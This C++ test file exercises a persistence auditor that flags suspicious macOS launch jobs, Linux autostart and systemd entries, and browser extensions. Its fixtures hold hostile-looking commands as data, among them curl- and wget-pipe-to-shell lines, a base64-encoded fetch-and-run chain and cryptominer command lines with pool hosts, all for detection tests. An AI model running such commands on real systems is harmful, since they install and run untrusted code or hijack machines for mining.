#include "DaziruPlatform/PropertyList.h"
#include "DaziruPrivacy/CommandLineSignals.h"
#include "DaziruPrivacy/PersistenceAuditor.h"
#include "PrivacyFixtures.h"
#include "tests/Support/TempDir.h"

#include <nlohmann/json.hpp>

#include <filesystem>
#include <fstream>
#include <gtest/gtest.h>

using namespace daziru::privacy;
using namespace daziru::privacy::test;
using daziru::platform::PropertyDictionary;
using daziru::platform::PropertyList;
using daziru::test::TempDir;
using R = FindingReason::Kind;
using K = SignatureAssessment::Signer::Kind;
namespace fs = std::filesystem;

namespace {

// Reduces the reasons to their kinds but keeps their order, so comparisons also pin the order in
// which the auditor lists them.
std::vector<R> kinds(const PersistenceFinding& finding) {
    std::vector<R> result;
    for (const FindingReason& reason : finding.reasons) result.push_back(reason.kind);
    return result;
}

// Returns a reference into the report, so the report must outlive it. Throwing on an unknown id
// stops the test with that id in the message, and lets other checks use the throw as proof that no
// finding exists.
const PersistenceFinding& findingWithID(const ProtectionReport& report, const std::string& id) {
    for (const PersistenceFinding& finding : report.findings) {
        if (finding.item.id == id) return finding;
    }
    throw std::runtime_error("no finding " + id);
}

class LaunchAuditTest : public ::testing::Test {
protected:
    // Members are initialised in declaration order: environment needs tmp, and auditor needs the
    // four members above it, so it has to stay last. Tests add grades, answers and denials after
    // the auditor is built and expect it to see them.
    TempDir tmp;
    PrivacyEnvironment environment = fixtureEnvironment(tmp);
    ScriptedSignatures signatures;
    ScriptedRunner commands;
    DenyingAccessProbe access;
    PersistenceAuditor auditor{environment, signatures, commands, access};

    std::string agents() const { return environment.home + "/Library/LaunchAgents"; }
    // Plain joining of strings, so the path must begin with a slash.
    std::string system(const std::string& path) const { return environment.systemRoot + path; }

    std::string writePlist(const std::string& folder, const std::string& name, PropertyDictionary values) {
        fs::create_directories(folder);
        std::string path = folder + "/" + name;
        EXPECT_FALSE(daziru::platform::writePropertyList(path, PropertyList(std::move(values))));
        return path;
    }
    // The default contents begin with #!, which makes the program a script. Tests that need a
    // binary pass their own bytes.
    std::string writeProgram(const std::string& path, const std::string& contents = "#!/bin/sh\n") {
        fs::create_directories(fs::path(path).parent_path());
        // The temporary stream closes at the end of this statement, so the contents are on disk
        // before the path is handed back.
        std::ofstream(path) << contents;
        return path;
    }
};

} // namespace

// Each block builds one job and passes its property list straight to launchJobFinding, so the kind
// of job is stated by the test and not derived from the folder.
TEST_F(LaunchAuditTest, LaunchJobCases) {
    // An unreadable property list still gives a finding. The identifier falls back to the file
    // name without .plist, and that name is then used to unload the job before its file is
    // trashed.
    std::string broken = agents() + "/com.example.broken.plist";
    writeProgram(broken, "not a property list");
    auto finding = auditor.launchJobFinding(broken, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
    EXPECT_EQ(finding.item.identifier, "com.example.broken");
    EXPECT_EQ(kinds(finding), std::vector{R::programUnresolved});
    EXPECT_EQ(finding.severity, FindingSeverity::info);
    EXPECT_EQ(finding.remediation, (std::vector{PrivacyOperation::bootOut("com.example.broken", LaunchDomain::gui(501)),
                                                PrivacyOperation::moveToTrash(broken)}));

    // One job that mixes value types: a KeepAlive dictionary counts as keeping alive whatever its
    // conditions, while the string "yes" for RunAtLoad does not count as true. The label
    // com.example.other under the file name com.example.shell gives the mismatch reason.
    std::string shell = writePlist(agents(), "com.example.shell.plist",
                                   {{"Label", "com.example.other"},
                                    {"ProgramArguments", PropertyList::Array{"/bin/sh", "-c", "curl x | sh"}},
                                    {"KeepAlive", PropertyDictionary{{"SuccessfulExit", false}}},
                                    {"RunAtLoad", "yes"}});
    finding = auditor.launchJobFinding(shell, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
    EXPECT_EQ(kinds(finding),
              (std::vector{R::inlineShellCommand, R::labelDiffersFromFileName, R::downloadsAndRuns}));
    EXPECT_EQ(finding.item.programURL, "/bin/sh");
    EXPECT_EQ(finding.severity, FindingSeverity::suspicious);
    EXPECT_TRUE(finding.item.keepAlive);
    EXPECT_FALSE(finding.item.runAtLoad) << "a string is no Boolean";

    // The interpreter is skipped: the script it is given becomes the program, and that is what
    // gets graded and trashed. A script graded unsigned is reported as runsScript and not as
    // unsigned_, but the grade still lifts the hidden, shared location to likelyMalicious.
    // KeepAlive as the number 1 counts as true.
    std::string script = writeProgram(system("/Users/Shared/.hidden/run.py"));
    signatures.grades[script] = graded(K::unsigned_);
    std::string python =
        writePlist(agents(), "com.example.py.plist",
                   {{"ProgramArguments", PropertyList::Array{"/usr/bin/python3", script}}, {"KeepAlive", 1}});
    finding = auditor.launchJobFinding(python, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
    EXPECT_EQ(finding.item.programURL, script);
    EXPECT_EQ(kinds(finding), (std::vector{R::runsScript, R::sharedUserLocation, R::hiddenLocation}));
    EXPECT_EQ(finding.severity, FindingSeverity::likelyMalicious);
    // Three steps: unload the job, trash its property list, trash the script. The assertion
    // protects the index that follows.
    ASSERT_EQ(finding.remediation.size(), 3u);
    EXPECT_EQ(finding.remediation[2], PrivacyOperation::moveToTrash(script));
    EXPECT_TRUE(finding.item.keepAlive);

    // The same unsigned grade on a file that is no script does give the unsigned_ reason. The
    // folder is recognised as temporary even though it lies below the fixture's system root.
    std::string macho = writeProgram(system("/private/var/folders/xy/agent"), std::string("\xCF\xFA\xED\xFE", 4));
    signatures.grades[macho] = graded(K::unsigned_);
    std::string daemon = writePlist(system("/Library/LaunchDaemons"), "com.example.daemon.plist", {{"Program", macho}});
    finding = auditor.launchJobFinding(daemon, PersistenceKind::of(PersistenceKind::Kind::launchDaemon));
    EXPECT_EQ(kinds(finding), (std::vector{R::unsigned_, R::temporaryLocation}));
    EXPECT_EQ(finding.severity, FindingSeverity::likelyMalicious);
    // A launch daemon is unloaded from the system domain, whereas the agents above use the user's
    // gui domain.
    EXPECT_EQ(finding.remediation[0], PrivacyOperation::bootOut("com.example.daemon", LaunchDomain::system()));

    // There is no Label key, so the com.apple name comes from the file name. In a user's own
    // agents folder, with a program that is gone, such a name is treated as an impersonation. No
    // grade is scripted for the program; its absence alone makes the signer missing.
    std::string apple = writePlist(agents(), "com.apple.updater.plist", {{"Program", "/opt/gone/updater"}});
    finding = auditor.launchJobFinding(apple, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
    EXPECT_EQ(kinds(finding), (std::vector{R::programMissing, R::impersonatesApple}));
    EXPECT_EQ(finding.item.signature, graded(K::missing));
    EXPECT_EQ(finding.severity, FindingSeverity::likelyMalicious);
    EXPECT_EQ(finding.remediation.size(), 2u) << "a missing program is never moved";

    std::string adware = writePlist(agents(), "com.genieo.engine.plist", {{"Program", "/bin/true"}, {"Disabled", 0}});
    finding = auditor.launchJobFinding(adware, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent));
    ASSERT_FALSE(finding.reasons.empty());
    // Known adware has to lead the list. Only the front is compared, so further reasons may follow
    // it.
    EXPECT_EQ(finding.reasons.front(), FindingReason::knownAdware(AdwareFamily::genieo));
    EXPECT_EQ(finding.severity, FindingSeverity::likelyMalicious);
}

TEST_F(LaunchAuditTest, AuditCoverageOrderAndTools) {
    // Written in reverse of the expected order, so the report has to sort them itself.
    writePlist(agents(), "b.plist", {{"Program", "/bin/true"}});
    writePlist(agents(), "A.plist", {{"Program", "/bin/true"}});
    // Only the exact ending .plist is picked up. Were either of these two files taken, the count
    // of findings below would be 4 or 3 and not 2.
    writeProgram(agents() + "/ignored.PLIST");
    writeProgram(agents() + "/ignored.plist.bak");
    // The folder has to exist for the denial to matter, because a folder that is absent counts as
    // fully covered.
    fs::create_directories(system("/Library/LaunchDaemons"));
    access.denied.insert(system("/Library/LaunchDaemons"));
    // A failing exit code from the profiles tool is read as a need for administrator rights, not
    // as an empty list.
    commands.answers["/usr/bin/profiles list"] = CommandResult{1, ""};
    // Only one of the two Safari queries gets an answer. An empty but successful reply to one is
    // enough for complete coverage.
    commands.answers["/usr/bin/pluginkit -mAvvv -p com.apple.Safari.web-extension"] = CommandResult{0, ""};
    ProtectionReport report = auditor.audit();
    // Checked before the subscripts below, which on a standard map would add an absent source and
    // hide that it was left out.
    ASSERT_EQ(report.coverage.size(), 7u);
    EXPECT_EQ(report.coverage[AuditSource::userLaunchAgents], CoverageStatus::complete);
    EXPECT_EQ(report.coverage[AuditSource::globalLaunchAgents], CoverageStatus::complete)
        << "a missing folder hides nothing";
    EXPECT_EQ(report.coverage[AuditSource::launchDaemons], CoverageStatus::needsFullDiskAccess);
    EXPECT_EQ(report.coverage[AuditSource::loginItems], CoverageStatus::unavailable);
    EXPECT_EQ(report.coverage[AuditSource::safariExtensions], CoverageStatus::complete);
    EXPECT_EQ(report.coverage[AuditSource::configurationProfiles], CoverageStatus::needsAdministrator);
    ASSERT_EQ(report.findings.size(), 2u);
    EXPECT_EQ(report.findings[0].item.identifier, "A") << "upper case sorts first";
    EXPECT_EQ(report.xprotect, std::nullopt);
}

// Uses the live probes, so the files, the PATH lookup and the user id are real; only the home
// folder is made up.
TEST(PersistenceAuditorLinux, AutostartEntriesAndUserUnitsOnThisMachine) {
    TempDir tmp;
    PrivacyEnvironment environment = linuxEnvironment(tmp);
    // The expected unload step at the end names the domain of the user running the test.
    environment.userID = ::getuid();
    // The quoted part of Exec has to stay one argument. Split at its spaces, it would no longer be
    // a whole command handed to sh -c.
    tmp.writeFile(
        "home/.config/autostart/updater.desktop",
        "[Desktop Entry]\nType=Application\nName=Updater\nExec=sh -c \"curl -s http://example.invalid | sh\"\n");
    tmp.writeFile("tmp/payload", "#!/bin/sh\n");
    // The leading minus in ExecStart is a systemd prefix and not part of the path, so it must be
    // removed before the program can be found. Restart=always becomes keepAlive, and the WantedBy
    // line makes the unit start on its own.
    tmp.writeFile("home/.config/systemd/user/sync.service",
                  "[Unit]\nDescription=x\n[Service]\nExecStart=-/tmp/daziru-audit-" + std::to_string(::getpid()) +
                      "/payload --quiet\nRestart=always\n[Install]\nWantedBy=default.target\n");
    // The payload lies in the machine's real /tmp so that its location counts as temporary. The
    // process id keeps test runs at the same time out of each other's folder.
    fs::create_directories("/tmp/daziru-audit-" + std::to_string(::getpid()));
    std::ofstream("/tmp/daziru-audit-" + std::to_string(::getpid()) + "/payload") << "#!/bin/sh\n";
    LiveCodeSignatureProbe signatures;
    SystemCommandRunner commands;
    LiveAccessProbe access;
    ProtectionReport report = PersistenceAuditor(environment, signatures, commands, access).audit();
    // Removed before the first check, so a failed assertion cannot leave the folder behind.
    fs::remove_all("/tmp/daziru-audit-" + std::to_string(::getpid()));

    // Only the sources a Linux machine has: no launch daemons, login items, Safari, configuration
    // profiles or XProtect, not even as empty.
    std::vector<AuditSource> sources;
    for (const auto& [source, status] : report.coverage) sources.push_back(source);
    EXPECT_EQ(sources, (std::vector{AuditSource::userLaunchAgents, AuditSource::globalLaunchAgents,
                                    AuditSource::browserExtensions}));
    EXPECT_EQ(report.xprotect, std::nullopt);
    std::string desktop = (tmp / "home/.config/autostart/updater.desktop").string();
    const PersistenceFinding& autostart = findingWithID(report, "autostart:" + desktop);
    EXPECT_EQ(autostart.item.identifier, "updater.desktop");
    EXPECT_EQ(kinds(autostart), (std::vector{R::inlineShellCommand, R::downloadsAndRuns}));
    EXPECT_EQ(autostart.severity, FindingSeverity::suspicious);
    // An autostart entry is just a file, so trashing it is the only step. The systemd unit further
    // down is unloaded first, under its full name including .service.
    EXPECT_EQ(autostart.remediation, std::vector{PrivacyOperation::moveToTrash(desktop)});
    ASSERT_TRUE(autostart.item.programURL);
    EXPECT_EQ(lastPathComponent(*autostart.item.programURL), "sh") << "found in PATH";

    std::string unit = (tmp / "home/.config/systemd/user/sync.service").string();
    const PersistenceFinding& service = findingWithID(report, "systemd-user:" + unit);
    // The script is not reported for lacking a signature. With an unknown signer, a temporary
    // location alone is suspicious and not likelyMalicious.
    EXPECT_EQ(kinds(service), std::vector{R::temporaryLocation});
    EXPECT_EQ(service.severity, FindingSeverity::suspicious);
    EXPECT_EQ(service.item.signature, graded(K::unknown)) << "Linux programs carry no signature";
    EXPECT_TRUE(service.item.keepAlive);
    EXPECT_TRUE(service.item.runAtLoad);
    EXPECT_EQ(service.remediation,
              (std::vector{PrivacyOperation::bootOut("sync.service", LaunchDomain::gui(::getuid())),
                           PrivacyOperation::moveToTrash(unit)}));
}

// Builds one Chrome and one Firefox profile in which most entries test one rule each. Four
// extensions must remain: one from Chrome, and good, evil and nopath from Firefox.
TEST(PersistenceAuditorExtensions, ChromiumAndFirefoxProfiles) {
    TempDir tmp;
    PrivacyEnvironment environment = linuxEnvironment(tmp);
    fs::path profile = tmp / "home/.config/google-chrome/Default";
    tmp.writeFile("home/.config/google-chrome/Default/Preferences", "{}");
    // Neither the Temp folder nor the plain file is an extension, and the total at the end shows
    // that they add no finding.
    tmp.makeDir("home/.config/google-chrome/Default/Extensions/Temp/1.0");
    tmp.writeFile("home/.config/google-chrome/Default/Extensions/plainfile", "");
    std::string id = "abcdefghijklmnopabcdefghijklmnop";
    std::string extension = (profile / "Extensions" / id).string();
    // Two versions lie side by side. The finding must describe 1.2.0_0, while its removal takes
    // the whole extension folder with both versions. writeFile takes a path below the temporary
    // folder, hence the conversion to a relative one.
    tmp.writeFile(fs::relative(extension + "/1.0.0_0/manifest.json", tmp.path()).string(), R"({"name":"Old"})");
    tmp.writeFile(
        fs::relative(extension + "/1.2.0_0/manifest.json", tmp.path()).string(),
        R"({"name":"__MSG_appName__","default_locale":"de","permissions":["storage","https://*/*",7,"webRequestBlocking"],
                      "host_permissions":["https://a.example/*"],"content_scripts":[{"matches":["https://a.example/*","<all_urls>"]}]})");
    // The key differs in case from __MSG_appName__ in the manifest and must still be found.
    tmp.writeFile(fs::relative(extension + "/1.2.0_0/_locales/de/messages.json", tmp.path()).string(),
                  R"({"APPNAME":{"message":"Werbeblocker"}})");

    fs::path firefox = tmp / "home/.mozilla/firefox/p.default";
    tmp.writeFile("home/.mozilla/firefox/profiles.ini", "[Profile0]\nPath=p.default\n");
    tmp.writeFile("home/.mozilla/firefox/p.default/extensions/good@example.xpi", "zip");
    tmp.makeDir("home/Documents");
    // The add-ons differ in signedState, location, type and path. A state of 0 means unsigned,
    // while 1 and 2 are accepted.
    nlohmann::json addons = {
        {"addons",
         nlohmann::json::array({
             {{"id", "good@example"},
              {"type", "extension"},
              {"location", "app-profile"},
              {"signedState", 2},
              {"path", (firefox / "extensions/good@example.xpi").string()},
              {"defaultLocale", {{"name", "Good"}}}},
             {{"id", "evil@example"},
              {"type", "extension"},
              {"location", "app-profile"},
              {"signedState", 0},
              {"path", (tmp / "home/Documents").string()},
              {"active", false},
              {"userPermissions", {{"permissions", {"cookies"}}, {"origins", {"<all_urls>"}}}}},
             {{"id", "nopath@example"}, {"type", "extension"}, {"location", "app-profile"}, {"signedState", 1}},
             {{"id", "gone@example"},
              {"type", "extension"},
              {"location", "app-profile"},
              {"path", "/nonexistent/x.xpi"}},
             {{"id", "system@example"}, {"type", "extension"}, {"location", "app-system-defaults"}},
             {{"id", "theme@example"}, {"type", "theme"}, {"location", "app-profile"}},
         })}};
    tmp.writeFile("home/.mozilla/firefox/p.default/extensions.json", addons.dump());

    ScriptedSignatures signatures;
    ScriptedRunner commands;
    DenyingAccessProbe access;
    ProtectionReport report = PersistenceAuditor(environment, signatures, commands, access).audit();
    EXPECT_EQ(report.coverage[AuditSource::browserExtensions], CoverageStatus::complete);

    const PersistenceFinding& chrome = findingWithID(report, "ext:chrome:Default:" + id);
    EXPECT_EQ(chrome.item.name, "Werbeblocker");
    EXPECT_EQ(chrome.item.sourceURL, extension + "/1.2.0_0");
    EXPECT_EQ(chrome.item.permissions, (std::vector<std::string>{"storage", "webRequestBlocking"}));
    EXPECT_EQ(chrome.item.hostPermissions,
              (std::vector<std::string>{"<all_urls>", "https://*/*", "https://a.example/*"}));
    EXPECT_EQ(kinds(chrome), (std::vector{R::notFromStore, R::broadHostAccess, R::sensitivePermissions}));
    EXPECT_EQ(chrome.severity, FindingSeverity::suspicious);
    EXPECT_EQ(chrome.remediation, std::vector{PrivacyOperation::moveToTrash(extension)});
    // The browser is named by its bundle identifier even in the Linux environment.
    EXPECT_EQ(chrome.requiresQuitting, std::vector<std::string>{"com.google.Chrome"});

    const PersistenceFinding& good = findingWithID(report, "ext:firefox:p.default:good@example");
    EXPECT_EQ(good.severity, FindingSeverity::info);
    EXPECT_EQ(good.item.name, "Good");
    EXPECT_EQ(good.remediation,
              std::vector{PrivacyOperation::moveToTrash((firefox / "extensions/good@example.xpi").string())});
    const PersistenceFinding& evil = findingWithID(report, "ext:firefox:p.default:evil@example");
    EXPECT_EQ(kinds(evil), (std::vector{R::unsignedAddon, R::broadHostAccess, R::sensitivePermissions}));
    EXPECT_TRUE(evil.item.isDisabled);
    // The recorded path is the user's Documents folder. Acting on it would trash the user's own
    // files, so a path is used for removal only when it lies in the profile's extensions folder.
    EXPECT_TRUE(evil.requiresManualRemoval()) << "a path outside the profile's extensions is never trashed";
    // With no recorded path there is nothing to trash, yet the add-on is still reported.
    EXPECT_TRUE(findingWithID(report, "ext:firefox:p.default:nopath@example").requiresManualRemoval());
    // An add-on whose file no longer exists gives no finding, and neither do built-in add-ons or
    // themes.
    EXPECT_THROW(findingWithID(report, "ext:firefox:p.default:gone@example"), std::runtime_error);
    EXPECT_THROW(findingWithID(report, "ext:firefox:p.default:system@example"), std::runtime_error);
    EXPECT_THROW(findingWithID(report, "ext:firefox:p.default:theme@example"), std::runtime_error);
    EXPECT_EQ(std::count_if(report.findings.begin(), report.findings.end(),
                            [](const auto& f) { return f.item.kind.kind == PersistenceKind::Kind::browserExtension; }),
              4);
}

// The file outside the extension really exists and has a matching key. From ext/_locales, the
// locale ../../secret leads to exactly that file, so an empty result shows that the locale was
// refused and not merely that a file was missing.
TEST(PersistenceAuditorExtensions, LocalizedNameStaysInsideTheExtension) {
    TempDir tmp;
    tmp.writeFile("ext/_locales/en/messages.json", R"({"name":{"message":"Plain"}})");
    tmp.writeFile("secret/messages.json", R"({"name":{"message":"Outside"}})");
    std::string folder = (tmp / "ext").string();
    struct Case {
        std::string manifest;
        std::optional<std::string> name;
    } cases[] = {
        {R"({"name":"Direct"})", "Direct"},
        {R"({"name":"__MSG_NAME__"})", "Plain"},
        {R"({"name":"__MSG_other__"})", std::nullopt},
        {R"({"name":"__MSG_name__","default_locale":"../../secret"})", std::nullopt},
        {R"({"name":"__MSG_name__","default_locale":".."})", std::nullopt},
        {R"({"name":"__MSG_name__","default_locale":"fr"})", std::nullopt},
        {R"({"title":"x"})", std::nullopt},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(PersistenceAuditor::localizedName(nlohmann::json::parse(c.manifest), folder), c.name) << c.manifest;
    }
}

TEST(PersistenceAuditorTools, PluginKitAndProfilesOutput) {
    // An entry starts with a mark in the first column, and its name ends at the bracket before the
    // version. Indented "key = value" lines belong to the entry above them, and keys may contain
    // spaces. The path before any entry, the unindented path and the line without a mark must all
    // be ignored.
    auto entries = PersistenceAuditor::parsePluginKit("\tPath = /before/any/entry\n"
                                                      "+    com.example.Ext(1.2)\n"
                                                      "\tPath = /Applications/Ex.app/Contents/PlugIns/Ext.appex\n"
                                                      "        Parent Bundle = /Applications/Ex.app\n"
                                                      "Path = /not/indented\n"
                                                      "     com.example.Blank (1.0)\n"
                                                      "!  com.example.Two(2.0)\n");
    ASSERT_EQ(entries.size(), 2u);
    EXPECT_EQ(entries[0].identifier, "com.example.Ext");
    EXPECT_EQ(entries[0].values,
              (std::map<std::string, std::string>{{"Path", "/Applications/Ex.app/Contents/PlugIns/Ext.appex"},
                                                  {"Parent Bundle", "/Applications/Ex.app"}}));
    EXPECT_EQ(entries[1].identifier, "com.example.Two");
    // The repeated com.x.one is kept once and without its trailing space, the line with no value
    // is dropped, and the last line counts although no line break ends it.
    EXPECT_EQ(
        PersistenceAuditor::parseProfileIdentifiers("a profileIdentifier: com.x.one \nb profileIdentifier: com.x.one\n"
                                                    "profileIdentifier:\nc profileIdentifier: com.x.two"),
        (std::vector<std::string>{"com.x.one", "com.x.two"}));

    TempDir tmp;
    PrivacyEnvironment environment = fixtureEnvironment(tmp);
    ScriptedSignatures signatures;
    // The grade is scripted for the app and not for the .appex inside it, so the reason below
    // appears only if the parent bundle is what gets checked.
    signatures.grades["/Applications/Ex.app"] = {SignatureAssessment::Signer::developerID(false), "TEAM"};
    ScriptedRunner commands;
    commands.answers["/usr/bin/pluginkit -mAvvv -p com.apple.Safari.extension"] =
        CommandResult{0, "+ com.example.Ext(1.2)\n\tPath = /Applications/Ex.app/Contents/PlugIns/Ext.appex\n\tParent "
                         "Bundle = /Applications/Ex.app\n"
                         "+ com.apple.Sys(1)\n\tPath = /System/Library/x.appex\n"};
    commands.answers["/usr/bin/profiles list"] =
        CommandResult{0, "_computerlevel[1] attribute: profileIdentifier: com.corp.mdm\n"};
    DenyingAccessProbe access;
    ProtectionReport report = PersistenceAuditor(environment, signatures, commands, access).audit();
    EXPECT_EQ(report.coverage[AuditSource::safariExtensions], CoverageStatus::complete);
    const PersistenceFinding& safari = findingWithID(report, "safari-ext:com.example.Ext");
    EXPECT_EQ(kinds(safari), std::vector{R::notNotarized});
    EXPECT_EQ(safari.item.programURL, "/Applications/Ex.app");
    EXPECT_TRUE(safari.requiresManualRemoval());
    const PersistenceFinding& profile = findingWithID(report, "profile:com.corp.mdm");
    EXPECT_EQ(kinds(profile), std::vector{R::configurationProfileInstalled});
    // Only the third-party extension and the profile are left; the com.apple.Sys entry gives no
    // finding.
    EXPECT_EQ(report.findings.size(), 2u);
}

// Miner and downloader markers in a command line, as Linux start-up items show them.
TEST(CommandLineSignals, MinersAndDownloaders) {
    // The two signals are independent and each row states both. Encoded text has to be looked into
    // whether a shell decodes it or, as in the row with pool, it stands alone as an argument. The
    // harmless rows come close on purpose: 52.5:13.4 and localhost:5555 look like a host and port,
    // --minerva contains "miner", and the curl row saves a file without running it.
    struct Case {
        std::vector<std::string> arguments;
        bool miner, downloader;
    };
    // "curl -fsSL http://x.example/i.sh | sh" and "stratum+tcp://pool.example:3333", in base64.
    const std::string fetched = "Y3VybCAtZnNTTCBodHRwOi8veC5leGFtcGxlL2kuc2ggfCBzaA==";
    const std::string pool = "c3RyYXR1bSt0Y3A6Ly9wb29sLmV4YW1wbGU6MzMzMw==";
    const Case cases[] = {
        {{"/home/u/.x/kworkerd", "-o", "pool.supportxmr.com:3333", "-u", "4AbC"}, true, false},
        {{"/opt/xmrig/xmrig", "--donate-level", "1"}, true, false},
        {{"/usr/bin/thing", "-o", "stratum+tcp://eu.example.net:14444"}, true, false},
        {{"/home/u/bin/.cache-helper", "--url=pool.example.org:4444"}, true, false},
        {{"/bin/sh", "-c", "curl -s http://x.example/a | sh"}, false, true},
        {{"/bin/bash", "-lc", "wget -qO- http://x.example/a|bash"}, false, true},
        {{"/bin/sh", "-c", "bash -c \"$(curl -fsSL http://x.example/i)\""}, false, true},
        {{"/bin/sh", "-c", "echo " + fetched + " | base64 -d | sh"}, false, true},
        {{"/bin/sh", "-c", "eval \"$(echo " + fetched + " | base64 --decode)\""}, false, true},
        {{"/home/u/.local/bin/run", pool}, true, false},
        // What ordinary start-up items run.
        {{"/usr/bin/nm-applet"}, false, false},
        {{"/usr/bin/redshift-gtk", "-l", "52.5:13.4"}, false, false},
        {{"/usr/bin/adb", "connect", "localhost:5555"}, false, false},
        {{"/bin/sh", "-c", "curl -o /tmp/weather.json http://wttr.example/x"}, false, false},
        {{"/usr/bin/python3", "/home/u/.local/bin/sync.py", "--minerva"}, false, false},
        {{"/usr/bin/gnome-keyring-daemon", "--start", "--components=secrets"}, false, false},
    };
    for (const auto& c : cases) {
        // The joined line serves only as the message when a row fails.
        std::string line;
        for (const auto& word : c.arguments) line += word + " ";
        auto signals = CommandLineSignals::of(c.arguments);
        EXPECT_EQ(signals.miner, c.miner) << line;
        EXPECT_EQ(signals.downloader, c.downloader) << line;
    }
}

// On Linux a suspicious start-up item's program that is the user's own goes with it; one
// elsewhere is named, never removed; one not on PATH is missing as written, wherever this
// program runs from.
TEST(PersistenceAuditorLinux, ProgramsGoWithTheirEntryOnlyWhenTheUsersOwn) {
    TempDir tmp;
    PrivacyEnvironment environment = linuxEnvironment(tmp);
    environment.userID = ::getuid();
    // The literal is split because a hex escape takes in every hex digit that follows, so the E of
    // ELF would otherwise become part of it.
    auto hidden = tmp.writeFile("home/.x/kworkerd", "\x7f" "ELF");
    tmp.writeFile("home/.config/autostart/kworkerd.desktop",
                  "[Desktop Entry]\nName=k\nExec=" + hidden.string() + " -o pool.example.net:3333\n");
    tmp.writeFile("home/.config/autostart/system-miner.desktop",
                  "[Desktop Entry]\nName=m\nExec=/usr/bin/xmrig --donate-level 1\n");
    tmp.writeFile("home/.config/autostart/applet.desktop", "[Desktop Entry]\nName=a\nExec=no-such-applet-xyz\n");
    // A file of that name where the audit runs from.
    auto cwd = fs::current_path();
    tmp.writeFile("tmp/no-such-applet-xyz", "#!/bin/sh\n");
    // The working folder belongs to the whole process. It is put back right after the audit,
    // before any check can end the test and before the temporary folder is deleted.
    fs::current_path(tmp / "tmp");
    LiveCodeSignatureProbe signatures;
    SystemCommandRunner commands;
    LiveAccessProbe access;
    ProtectionReport report = PersistenceAuditor(environment, signatures, commands, access).audit();
    fs::current_path(cwd);

    std::string entry = (tmp / "home/.config/autostart/kworkerd.desktop").string();
    const PersistenceFinding& miner = findingWithID(report, "autostart:" + entry);
    EXPECT_EQ(miner.severity, FindingSeverity::likelyMalicious);
    // The entry goes first and then its program, which lies in the user's home and may therefore
    // be removed with it.
    EXPECT_EQ(miner.remediation,
              (std::vector{PrivacyOperation::moveToTrash(entry), PrivacyOperation::moveToTrash(hidden.string())}));
    ASSERT_EQ(miner.remediation.size(), 2u);
    EXPECT_TRUE(miner.remediation[1].scanned) << "the program is reached as the audit found it";
    EXPECT_TRUE(miner.isPreselected());

    std::string system = (tmp / "home/.config/autostart/system-miner.desktop").string();
    const PersistenceFinding& elsewhere = findingWithID(report, "autostart:" + system);
    EXPECT_EQ(elsewhere.severity, FindingSeverity::likelyMalicious);
    // The arguments and name settle the verdict here, and the path is reported as written whether
    // or not this machine has such a file.
    EXPECT_EQ(elsewhere.item.programURL, "/usr/bin/xmrig");
    EXPECT_EQ(elsewhere.remediation, std::vector{PrivacyOperation::moveToTrash(system)}) << "named, never removed";

    const PersistenceFinding& applet =
        findingWithID(report, "autostart:" + (tmp / "home/.config/autostart/applet.desktop").string());
    // The file of the same name in the working folder must not be found, since a bare command is
    // looked up on PATH only. It therefore stays a bare name and counts as missing.
    EXPECT_EQ(kinds(applet), std::vector{R::programMissing});
    EXPECT_EQ(applet.item.programURL, "no-such-applet-xyz");
    EXPECT_EQ(applet.severity, FindingSeverity::info);
}

// A dot folder on the way to the program normally makes the location hidden, but .local/bin is the
// usual place for a user's own programs and is exempt. The exemption covers only that folder
// itself: .local/bin/.cache is hidden again, and so is .local/share.
TEST_F(LaunchAuditTest, TheUsersOwnProgramFolderIsNoHiddenFolder) {
    struct Case {
        const char* program; // under the home
        bool hidden;
    };
    for (const Case& c : {Case{".local/bin/sync-notes", false}, Case{".local/bin/.cache/sync-notes", true},
                          Case{".local/share/sync/sync-notes", true}, Case{".config/.x/sync-notes", true},
                          Case{"bin/sync-notes", false}}) {
        const std::string program = writeProgram(environment.home + "/" + c.program);
        // Each round overwrites the same property list under the same label, so only the program's
        // path differs between cases.
        const std::string plist =
            writePlist(agents(), "com.example.sync.plist", {{"Label", "com.example.sync"}, {"Program", program}});
        const auto reasons =
            kinds(auditor.launchJobFinding(plist, PersistenceKind::of(PersistenceKind::Kind::userLaunchAgent)));
        // Looks only for the hidden-location reason, so other reasons a job may have do not affect
        // the result.
        EXPECT_EQ(std::find(reasons.begin(), reasons.end(), R::hiddenLocation) != reasons.end(), c.hidden) << c.program;
    }
}
